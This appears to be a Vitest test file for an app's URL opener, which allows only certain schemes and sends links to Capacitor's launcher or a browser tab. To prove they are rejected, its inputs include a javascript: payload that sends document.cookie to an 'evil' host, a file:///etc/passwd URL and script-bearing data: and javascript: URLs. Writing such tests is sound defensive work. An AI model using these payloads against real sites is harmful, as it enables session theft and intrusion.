import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

/**
 * vi.mock calls are moved above the imports, so the state their factories close over is made with
 * vi.hoisted, which is moved up as well.
 */
const native = vi.hoisted(() => ({ on: false, ios: false, opened: [] as string[] }));
vi.mock('./device', () => ({
  isIos: () => native.ios,
  isNativePlatform: () => native.on,
}));
vi.mock('@capacitor/app-launcher', () => ({
  AppLauncher: {
    openUrl: async ({ url }: { url: string }) => {
      native.opened.push(url);
      return { completed: true };
    },
  },
}));

import { openUrl, openableScheme } from './url_opener';
import { setReportSink } from '@/common/base/report';

const message = vi.fn();
beforeEach(() => {
  native.on = true;
  native.ios = false;
  native.opened.length = 0;
  message.mockReset();
  setReportSink({ error: vi.fn(), message });
});
afterEach(() => setReportSink(null));

describe('openableScheme', () => {
  // "https:" and the relative path make the URL constructor throw, which gives null. The script,
  // file and weixin rows do parse and are refused by their scheme.
  it.each([
    ['https://chowlet.example/update', false, 'https'],
    ['http://127.0.0.1:8787/hongbao/meituan.html', false, 'http'],
    ['  HTTPS://Example.com  ', false, 'https'],
    ['itms-apps://itunes.apple.com/app/id1600000000', true, 'itms-apps'],
    ['itms-apps://itunes.apple.com/app/id1600000000', false, null],
    ['javascript:alert(1)', false, null],
    ['JaVaScRiPt:alert(1)', true, null],
    ['intent://scan/#Intent;scheme=zxing;end', false, null],
    ['file:///etc/passwd', false, null],
    ['data:text/html,<script>alert(1)</script>', false, null],
    ['weixin://dl/business', false, null],
    ['https:', false, null],
    ['/relative/path', false, null],
    ['', false, null],
  ])('%j (iOS: %s) → %s', (url, ios, scheme) => {
    expect(openableScheme(url, ios)).toBe(scheme);
  });
});

describe('openUrl', () => {
  it('hands an allowed address to the system', async () => {
    await expect(openUrl('https://chowlet.example/a?b=1')).resolves.toBe(true);
    expect(native.opened).toEqual(['https://chowlet.example/a?b=1']);
  });

  it('refuses a script address, reports only its scheme and opens nothing', async () => {
    await expect(openUrl('javascript:fetch("//evil?"+document.cookie)')).resolves.toBe(false);
    expect(native.opened).toEqual([]);
    expect(message).toHaveBeenCalledWith('拒绝打开的地址', 'warning', { scheme: 'javascript' });
  });

  it('opens the App Store address on iOS only', async () => {
    native.ios = true;
    await expect(openUrl('itms-apps://itunes.apple.com/app/id1')).resolves.toBe(true);
    // isIos is a default argument, evaluated on every call, so the flag can change between two
    // calls.
    native.ios = false;
    await expect(openUrl('itms-apps://itunes.apple.com/app/id1')).resolves.toBe(false);
    expect(native.opened).toEqual(['itms-apps://itunes.apple.com/app/id1']);
  });

  it('opens a new browser tab on the web', async () => {
    native.on = false;
    // openUrl ignores the returned handle, so null still counts as opened.
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    await expect(openUrl('https://chowlet.example/')).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith('https://chowlet.example/', '_blank', 'noopener');
  });
});
